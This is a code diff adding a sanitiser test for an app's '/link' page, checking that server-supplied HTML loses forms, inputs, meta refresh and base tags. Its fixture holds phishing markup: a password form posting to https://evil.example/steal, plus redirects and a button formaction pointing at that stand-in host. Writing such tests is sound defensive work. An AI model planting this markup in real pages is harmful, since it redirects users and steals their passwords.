@@ -104,6 +104,25 @@ describe('what "/link" shows', () => {
     expect(screen.getByTitle('支付')).toHaveAttribute('sandbox', 'allow-scripts');
   });
 
+  it('server HTML keeps no form, input, refresh or base that could take the user elsewhere', () => {
+    const html = [
+      '<html><head><meta http-equiv="refresh" content="0;url=https://evil.example/">',
+      '<base href="https://evil.example/"><meta charset="utf-8"></head><body>',
+      '<form action="https://evil.example/steal" method="post"><p>请输入</p>',
+      '<input name="pw" type="password"><button formaction="https://evil.example/b">提交</button></form>',
+      '<a href="/help">帮助</a></body></html>',
+    ].join('');
+    const source = linkSource(readLinkArgs({ title: '活动', url: html, isLink: false }));
+    const cleaned = source.kind === 'html' ? source.html : '';
+    const doc = new DOMParser().parseFromString(cleaned, 'text/html');
+    expect(doc.querySelectorAll('form, input, meta, base')).toHaveLength(0);
+    expect(cleaned).not.toContain('evil.example');
+    // what the user reads stays
+    expect(doc.body.textContent).toContain('请输入');
+    expect(doc.querySelector('button')?.textContent).toBe('提交');
+    expect(doc.querySelector('a')?.getAttribute('href')).toBe('/help');
+  });
+
   it('both buttons by default; without the close button only back, which closes when there is no history', () => {
     render(<LinkPage arguments={{ title: '说明', url: 'https://a.example/', isShowClose: false }} />);
     expect(screen.queryByRole('button', { name: '关闭' })).toBeNull();
